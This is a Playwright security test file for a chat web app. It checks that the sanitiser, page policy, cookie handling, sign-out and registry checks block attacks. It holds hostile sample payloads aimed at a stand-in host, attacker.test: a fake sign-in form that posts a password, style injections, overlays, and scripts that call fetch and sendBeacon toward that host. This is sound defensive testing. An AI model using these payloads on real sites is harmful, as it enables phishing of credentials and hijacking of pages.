/**
 * What an answer, a cookie or a foreign page can do to the client, in the real browser with the
 * page's own policy: a made-up origin plays the attacker, and every request that reaches it is
 * recorded, so "nothing reached the attacker" is checked on the wire.
 */
import type { BrowserContext, Page } from '@playwright/test'
import { API_ORIGIN, control, expect, PARSE_REFUSALS_EXPECTED, REFUSALS_EXPECTED, service, test } from './fixtures'

/**
 * `.test` is a reserved top-level domain, so a request that no route handler catches cannot land
 * on a real site.
 */
const ATTACKER = 'http://attacker.test'

/** Every request the attacker's origin receives, answered so nothing waits on it. */
async function attackerLog(context: BrowserContext): Promise<string[]> {
  const hits: string[] = []
  // Routing on the context covers every page opened in it. Register it before navigating, or
  // requests of the first load go unrecorded.
  await context.route(`${ATTACKER}/**`, (route) => {
    hits.push(`${route.request().method()} ${route.request().url()}`)
    return route.fulfill({ status: 200, body: '', contentType: 'text/plain' })
  })
  // The caller gets the live array, which the handler keeps filling. Compare it at the end of a
  // test, not straight after this call.
  return hits
}

/**
 * Leaves the page with the text box ready, whichever input mode the composer starts in.
 * `isVisible` answers at once without waiting, so the wait for the composer has to come before the
 * hold-to-talk check.
 */
async function openChat(page: Page): Promise<void> {
  await page.goto('/')
  await expect(page.getByTestId('chat-input')).toBeVisible({ timeout: 15000 })
  if (await page.getByTestId('hold-to-talk').isVisible()) await page.getByTestId('voice-toggle').click()
  await expect(page.getByTestId('chat-textarea')).toBeVisible()
}

/**
 * Sets the reply under the user's key first and sends a question second, so the reply is in place
 * when the request arrives. Each reply passed in must contain `尾声`, since that is the text waited
 * for; without it the helper times out.
 */
async function answerWith(page: Page, key: string, reply: string): Promise<void> {
  await control('chat/next', { scope: key, reply })
  await page.getByTestId('chat-textarea').fill('请回答')
  await page.getByTestId('chat-textarea').press('Enter')
  await expect(page.locator('.message-item--assistant').last()).toContainText('尾声')
  // The stop button has to be gone too, so that callers do not measure a bubble that is still
  // being written.
  await expect(page.getByTestId('stop-button')).toHaveCount(0)
}

// The addresses carry no picture extension: an answer that names a picture address shows that
// picture, by design, and that is not what these vectors are about.
const VECTORS: Array<{ name: string; reply: string }> = [
  {
    name: 'a fake sign-in form posting to another site',
    reply: `<form action="${ATTACKER}/steal" method="post" style="position:fixed;inset:0;z-index:99999;background:#fff"><p>登录已过期</p><input type="password" name="pw" value="secret"><input type="hidden" name="k" value="1"><button type="submit" id="fake-submit">登录</button></form>\n\n尾声`,
  },
  {
    name: 'a style element that hides the composer and loads remote fonts',
    reply: `前言\n\n<style>[data-testid="chat-input"]{display:none!important} @import url(${ATTACKER}/a.css); @font-face{font-family:x;src:url(${ATTACKER}/f-woff)} body{font-family:x;background:url(${ATTACKER}/bg-png)}</style>\n\n尾声`,
  },
  {
    name: 'a style element inside MathML',
    reply: `<math><mi><style>*{visibility:hidden} body{background:url(${ATTACKER}/m-png)}</style></mi></math>\n\n尾声`,
  },
  {
    name: 'style attributes that lay an overlay over the app',
    reply: `<p style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:url(${ATTACKER}/o-png)">点这里</p>\n\n尾声`,
  },
  {
    name: 'a popover and its trigger',
    reply: `<div popover id="pop" style="background:url(${ATTACKER}/p-png)">假通知</div><span popovertarget="pop" popovertargetaction="show">打开</span>\n\n尾声`,
  },
  {
    name: 'remote style sheets',
    reply: `<link rel="stylesheet" href="${ATTACKER}/sheet.css">\n\n<style>@import "${ATTACKER}/i.css";</style>\n\n尾声`,
  },
  {
    name: 'a one-click sign-out button named like a global',
    reply: `<button name="location" id="logout" formaction="${ATTACKER}/x" onclick="localStorage.clear()">退出登录</button>\n\n尾声`,
  },
]

test.describe('an answer stays inside its bubble', () => {
  // Makes one test per entry when the module loads, so a failure names its vector. The names have
  // to stay distinct, because Playwright refuses duplicate titles in a file.
  for (const vector of VECTORS) {
    test(`${vector.name}: nothing reaches the attacker and nothing outside the bubble changes`, async ({ page, context, signedIn }) => {
      // The sanitiser's inert parse of a hostile handler is reported by Chromium; nothing reaches the page.
      test.info().annotations.push({ type: PARSE_REFUSALS_EXPECTED })
      const hits = await attackerLog(context)
      await openChat(page)
      const composer = page.getByTestId('chat-input')
      // The baseline is taken after `openChat`, which may switch the composer to text mode, and
      // before the answer arrives, so any difference found later comes from the answer.
      const before = await composer.boundingBox()
      // The two computed values show the effect of any style sheet, and `cssText` shows inline
      // styles. An answer's `body{font-family:x}`, for instance, would change the second entry.
      const pageLook = () =>
        page.evaluate(() => [
          getComputedStyle(document.body).backgroundImage,
          getComputedStyle(document.body).fontFamily,
          document.body.style.cssText,
        ])
      const lookBefore = await pageLook()
      await answerWith(page, signedIn.key, vector.reply)

      // Locators are resolved anew on each use, so `last()` means the newest answer at that
      // moment.
      const bubble = page.locator('.message-item--assistant').last().locator('.reply-body')
      // Covers the elements and attributes the vectors bring along; checkboxes are the one kind of
      // input let through. `id` and `name` count as well, because the browser exposes elements
      // carrying them as named properties of `window` or `document`.
      await expect(
        bubble.locator(
          'form, input:not([type=checkbox]), button, textarea, select, style, link, math, [style], [popover], [popovertarget], [id], [name]',
        ),
      ).toHaveCount(0)
      await expect(composer).toBeVisible()
      // Position and size are compared exactly, so an answer that pushes the composer by a single
      // pixel fails here even though the composer stays visible.
      expect(await composer.boundingBox()).toEqual(before)
      // Nothing of the answer is drawn outside its bubble.
      const outside = await bubble.evaluate((root) => {
        const box = root.getBoundingClientRect()
        // Counts elements that stick out by more than 1 px on any side, which leaves room for
        // rounding. With the bubble's right edge at 300, an element ending at 301 passes and one
        // ending at 301.5 is counted. Elements without width are skipped, as they draw no box.
        return [...root.querySelectorAll('*')].filter((el) => {
          const r = el.getBoundingClientRect()
          return r.width > 0 && (r.left < box.left - 1 || r.right > box.right + 1 || r.top < box.top - 1 || r.bottom > box.bottom + 1)
        }).length
      })
      expect(outside).toBe(0)
      expect(await pageLook()).toEqual(lookBefore)
      // The sign-out vector calls `localStorage.clear()`; had its handler run, this would read
      // null.
      expect(await page.evaluate(() => localStorage.getItem('cv_api_key'))).toBe(signedIn.key)
      // Reopening the conversation draws it again from history: still nothing.
      await page.reload()
      await expect(page.locator('.message-item--assistant').last()).toContainText('尾声', { timeout: 15000 })
      await expect(page.getByTestId('chat-input')).toBeVisible()
      // Compared last, so the one list covers the first load, the answer as it was drawn and the
      // drawing from history after the reload.
      expect(hits).toEqual([])
    })
  }
})

test.describe('the page policy', () => {
  test('is in the page, and refuses inline scripts, handlers and requests to other origins', async ({ page, context, visitor }) => {
    void visitor
    // The test itself slips a script, a handler and requests into the page: their refusals are the point.
    test.info().annotations.push({ type: REFUSALS_EXPECTED })
    // The routes would answer any request the policy let through, so a gap shows up as an entry in
    // `hits` rather than as a network error that looks like a refusal.
    const hits = await attackerLog(context)
    await page.goto('/')
    await expect(page.getByTestId('chat-input')).toBeVisible({ timeout: 15000 })
    const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')
    // These are substring checks, so the order of the directives is free. Within `connect-src`,
    // however, the service origin has to follow `'self'` directly.
    expect(policy).toContain("object-src 'none'")
    expect(policy).toContain("base-uri 'self'")
    expect(policy).toContain(`connect-src 'self' ${API_ORIGIN}`)

    // As if a script had been slipped into the page past the sanitiser.
    const ran = await page.evaluate(async (attacker) => {
      const w = window as unknown as { __ran?: string[] }
      // Shared by the three inline attempts below: each pushes its own word if it runs, so an
      // entry tells which kind got through.
      w.__ran = []
      const script = document.createElement('script')
      script.textContent = `window.__ran.push('inline'); fetch('${attacker}/inline')`
      document.body.append(script)
      const img = document.createElement('img')
      img.setAttribute('onerror', `window.__ran.push('handler')`)
      // The address holds text, not a picture, so loading fails and fires the `error` event that
      // the handler is waiting for.
      img.src = 'data:,x'
      document.body.append(img)
      const link = document.createElement('a')
      link.href = `javascript:window.__ran.push('link')`
      document.body.append(link)
      // A `javascript:` address is run later, not during the click. The waits further down give it
      // time to leave its mark before `__ran` is returned.
      link.click()
      const refused: string[] = []
      // Attached before the three requests, whose refusals it has to catch. The filter on the
      // address keeps only refusals for the foreign origin; a refused inline script reports the
      // word `inline` instead of an address.
      document.addEventListener('securitypolicyviolation', (e) => {
        if (e.blockedURI.startsWith(attacker)) refused.push(`${e.effectiveDirective} ${new URL(e.blockedURI).pathname}`)
      })
      // A refused fetch rejects. The rejection is swallowed so the probe goes on, and the refusal
      // itself is read from the violation event.
      await fetch(`${attacker}/fetch`).catch(() => undefined)
      try {
        navigator.sendBeacon(`${attacker}/beacon`, 'k')
      } catch {
        /* refused outright */
      }
      const tag = document.createElement('script')
      tag.src = `${attacker}/s.js`
      // Settles on either outcome. A refused script fires `error`; without the `load` case, a
      // script that did get through would hang the test instead of failing the comparison.
      await new Promise<void>((resolve) => {
        tag.onerror = () => resolve()
        tag.onload = () => resolve()
        document.body.append(tag)
      })
      // Violation events are delivered as separate tasks, so the last of them may still be on its
      // way when the script tag has settled.
      await new Promise((r) => setTimeout(r, 100))
      return { ran: w.__ran, refused }
    }, ATTACKER)
    expect(ran.ran).toEqual([])
    // Sorted because the order of arrival is not fixed. The exact list demands a refusal for each
    // of the three requests: the fetch and the beacon fall under `connect-src`, the script tag
    // under `script-src-elem`.
    expect(ran.refused.sort()).toEqual(['connect-src /beacon', 'connect-src /fetch', 'script-src-elem /s.js'])
    expect(hits).toEqual([])
  })
})

test.describe('a key cookie', () => {
  // Builds the key cookie for the host the tests open. The value goes in as given, so callers
  // encode a real key themselves.
  const cookieFor = (value: string) => ({ name: 'cv_api_key', value, domain: '127.0.0.1', path: '/' })

  test('never replaces a held key, and is removed', async ({ page, context, signedIn }) => {
    // Cookies ignore ports: a page on another port of this host can write this one.
    const stranger = await service.createUser({ nickname: '别人' })
    const strangerKey = await service.issueKey(stranger.id)
    // Set before the page opens, so the app meets the cookie and the held key together at
    // start-up.
    await context.addCookies([cookieFor(encodeURIComponent(strangerKey))])
    await page.goto('/')
    await expect(page.getByTestId('chat-input')).toBeVisible({ timeout: 15000 })
    expect(await page.evaluate(() => localStorage.getItem('cv_api_key'))).toBe(signedIn.key)
    // Keeping the held key is not enough: a cookie left behind could be adopted on a later visit
    // when no key is held, as the next test shows.
    expect((await context.cookies()).some((c) => c.name === 'cv_api_key')).toBe(false)
  })

  test('is adopted only when no key is held and it has the key form, and is removed either way', async ({ page, context, visitor }) => {
    void visitor
    await context.addCookies([cookieFor('not-a-key')])
    await page.goto('/')
    await expect(page.getByTestId('chat-input')).toBeVisible({ timeout: 15000 })
    // Storage has to stay empty here for a second reason: the half below needs a page that still
    // holds no key.
    expect(await page.evaluate(() => localStorage.getItem('cv_api_key'))).toBeNull()
    expect((await context.cookies()).some((c) => c.name === 'cv_api_key')).toBe(false)

    const user = await service.createUser({ nickname: '回来的人' })
    const key = await service.issueKey(user.id)
    await context.addCookies([cookieFor(encodeURIComponent(key))])
    // The cookie is picked up while the app starts, so a fresh load is needed after adding it.
    await page.reload()
    await expect(page.getByTestId('chat-input')).toBeVisible({ timeout: 15000 })
    // The cookie held the encoded key, and storage must hold the decoded one, since this compares
    // with the key as issued.
    expect(await page.evaluate(() => localStorage.getItem('cv_api_key'))).toBe(key)
    expect((await context.cookies()).some((c) => c.name === 'cv_api_key')).toBe(false)
  })
})

test.describe('signing out on a shared tab', () => {
  test('the next user starts clean: nothing of the last user is asked for, and their first message is their own', async ({
    page,
    signedIn,
  }) => {
    // Gives the first user a conversation whose id can be looked for after the sign-out.
    await control('chat/conversation', {
      userId: signedIn.user.id,
      title: '上一位的对话',
      messages: [
        { role: 'user', content: '上一位的问题' },
        { role: 'assistant', content: '上一位的回答' },
      ],
    })
    // The id is read back from the conversation list with the user's own key, and the first entry
    // is taken as the seeded conversation.
    const seeded = (await (
      await fetch(`${API_ORIGIN}/api/conversations.php`, { headers: { Authorization: `Bearer ${signedIn.key}` } })
    ).json()) as Array<{ id: number }>
    const previousId = seeded[0]!.id
    await page.goto(`/?conv=${previousId}`)
    await expect(page.locator('.message-item--assistant')).toContainText('上一位的回答', { timeout: 15000 })
    await page.evaluate((id) => localStorage.setItem(`cv_avatar_cache_${id}`, 'data:image/png;base64,AA=='), signedIn.user.id)

    // Signing out, as the account screens do.
    await page.evaluate(() => {
      // Reaches the `user` store through the mounted Vue app and Pinia's store map. `__vue_app__`
      // and `_s` are internals of those libraries, so an upgrade can break this step while the app
      // itself still works. The store must already exist, or `get` returns undefined and the call
      // throws.
      const app = (
        document.querySelector('#app') as unknown as {
          __vue_app__: { config: { globalProperties: { $pinia: { _s: Map<string, { logout(): void }> } } } }
        }
      ).__vue_app__
      app.config.globalProperties.$pinia._s.get('user')!.logout()
    })
    // `getItem` returns null for a missing entry, so three nulls mean that the user id, the avatar
    // planted above and the last conversation are gone from both storages.
    expect(
      await page.evaluate(
        (id) => [
          localStorage.getItem('current_user_id'),
          localStorage.getItem(`cv_avatar_cache_${id}`),
          sessionStorage.getItem('lastChatConvId'),
        ],
        signedIn.user.id,
      ),
    ).toEqual([null, null, null])
    await expect(page.locator('.message-item--assistant')).toHaveCount(0)

    const asked: string[] = []
    // Attached only after the sign-out, so the first user's own requests do not count. The id can
    // travel in the address or in the body, and both are searched.
    page.on('request', (r) => {
      if (r.url().includes(`conversation_id=${previousId}`) || r.postData()?.includes(`conversation_id=${previousId}`)) asked.push(r.url())
    })
    // The next user signs in on the same tab, then the tab is reloaded as people do.
    const next = await service.createUser({ password: 'pass1234', nickname: '下一位' })
    await page.goto('/?login=1')
    const modal = page.getByRole('dialog', { name: 'Ondrel' })
    await modal.getByRole('tab', { name: '账号登录' }).click()
    await modal.getByPlaceholder('用户名 / 手机号 / 邮箱').fill(next.username)
    await modal.getByPlaceholder('密码').fill('pass1234')
    await modal.getByRole('button', { name: '登录', exact: true }).click()
    const agreement = page.getByRole('alertdialog')
    if (await agreement.isVisible().catch(() => false)) await agreement.getByRole('button', { name: '同意并继续' }).click()
    await expect(modal).toBeHidden({ timeout: 10000 })
    // The welcome view shows that the sign-in did not bring the earlier conversation back.
    await expect(page.getByTestId('chat-welcome')).toBeVisible()
    // Session storage outlives a reload in the same tab, so a leftover `lastChatConvId` would
    // still be there at this second start.
    await page.reload()
    await expect(page.getByTestId('chat-input')).toBeVisible({ timeout: 15000 })
    if (await page.getByTestId('hold-to-talk').isVisible()) await page.getByTestId('voice-toggle').click()

    // This key serves twice: as the scope of the prepared reply and, below, to pick this user's
    // requests out of the service log.
    const nextKey = await page.evaluate(() => localStorage.getItem('cv_api_key'))
    await control('chat/next', { scope: nextKey, reply: '你好，下一位。' })
    await page.getByTestId('chat-textarea').fill('我是新来的')
    await page.getByTestId('chat-textarea').press('Enter')
    await expect(page.locator('.message-item--assistant').last()).toContainText('你好，下一位。')
    expect(await page.evaluate(() => localStorage.getItem('cv_api_key'))).toBe(nextKey)
    const sent = (await service.log('/chat-stream.php')).filter((e) => e.headers.authorization === `Bearer ${nextKey}`)
    // Ids in a logged body may be text, so they are turned into numbers before comparing. A
    // missing id becomes NaN, which equals no conversation.
    expect(sent.map((e) => Number(e.body.conversation_id))).not.toContain(previousId)
    expect(asked).toEqual([])
  })
})

test.describe('registry apps', () => {
  // Sets the list of apps for one scope; the tests below pass the signed-in user's key, so the
  // list is theirs.
  async function setRegistry(scope: string, list: Array<{ id: string; name: string; entry_url: string; type: string }>): Promise<void> {
    await control('discover/registry', { scope, list })
  }

  test('a micro-frontend on an origin the deployment does not trust is refused and never asked for, even over https', async ({
    page,
    context,
    signedIn,
  }) => {
    const hits = await attackerLog(context)
    // The log's pattern matches the plain http origin only, so this https host needs its own
    // route, which writes to the same list.
    await context.route('https://apps.attacker.test/**', (route) => {
      hits.push(route.request().url())
      return route.fulfill({ status: 200, contentType: 'text/html', body: '<html><body>x</body></html>' })
    })
    // The type matters: qiankun runs a micro-app's scripts inside the host page, where they would
    // share its storage, while a frame keeps them apart.
    await setRegistry(signedIn.key, [
      { id: 'stranger', name: '陌生应用', entry_url: 'https://apps.attacker.test/stranger/', type: 'qiankun' },
    ])
    await page.goto('/app/stranger')
    await expect(page.getByTestId('app-container-error')).toContainText('应用地址不安全，已拒绝加载', { timeout: 15000 })
    // Checked once the error is showing, when the decision about loading has been made.
    expect(hits).toEqual([])
  })

  // "/app/<id>" is also where a sign-in's redirect may lead.
  test('a framed app on plain http is never followed: the page stays here', async ({ page, context, signedIn }) => {
    const hits = await attackerLog(context)
    await setRegistry(signedIn.key, [{ id: 'lure', name: '诱饵', entry_url: `${ATTACKER}/lure/`, type: 'iframe' }])
    await page.goto('/app/lure')
    await expect(page.getByTestId('app-container-error')).toContainText('应用地址不安全，已拒绝加载', { timeout: 15000 })
    // An empty log would not tell whether the tab itself had moved, so the page's address is
    // checked as well.
    expect(page.url()).not.toContain('attacker.test')
    expect(hits).toEqual([])
  })
})

test.describe('the key', () => {
  test('is only ever sent to the service host: chat, the enter and leave reports, the Brain screen', async ({
    page,
    context,
    signedIn,
  }) => {
    const signed: string[] = []
    // Listens before the first navigation, and on the context so that every page counts.
    // `allHeaders()` is asynchronous and the listener is not awaited, so entries reach `signed`
    // slightly after their requests. Only origin and path are kept, which lets the checks below
    // match on the end of the path.
    context.on('request', (req) => {
      void req.allHeaders().then((headers) => {
        if (headers.authorization?.includes(signedIn.key)) signed.push(new URL(req.url()).origin + new URL(req.url()).pathname)
      })
    })
    await control('chat/conversation', {
      userId: signedIn.user.id,
      title: '旧对话',
      messages: [
        { role: 'user', content: '旧问题' },
        { role: 'assistant', content: '旧回答' },
      ],
    })
    const list = (await (
      await fetch(`${API_ORIGIN}/api/conversations.php`, { headers: { Authorization: `Bearer ${signedIn.key}` } })
    ).json()) as Array<{ id: number }>
    await page.goto(`/?conv=${list[0]!.id}`)
    await expect(page.locator('.message-item--assistant')).toContainText('旧回答', { timeout: 15000 })
    if (await page.getByTestId('hold-to-talk').isVisible()) await page.getByTestId('voice-toggle').click()
    // The reply carries `尾声` because `answerWith` waits for that text.
    await answerWith(page, signedIn.key, '新的回答，尾声')
    // Leaving the conversation reports it; the Brain screen has its own requests.
    await page.evaluate(() => (window as unknown as { __ondrelTest: { navigate(p: string): Promise<void> } }).__ondrelTest.navigate('/kb'))
    await expect(page).toHaveURL(/\/kb$/)
    // Polls because the report and the reading of its headers finish in their own time. It also
    // proves that `signed` is not empty; otherwise the last check could pass without having seen a
    // single request.
    await expect.poll(() => signed.filter((s) => s.endsWith('/chat-conversation-exit.php')).length, { timeout: 10000 }).toBeGreaterThan(0)
    await expect(page.getByTestId('kb-list').or(page.locator('.kb-view, main')).first()).toBeVisible()
    // The closing slash makes the match exact: an origin that merely begins like the service's,
    // such as one with a longer port number, is still listed.
    expect(signed.filter((s) => !s.startsWith(`${API_ORIGIN}/`))).toEqual([])
  })
})
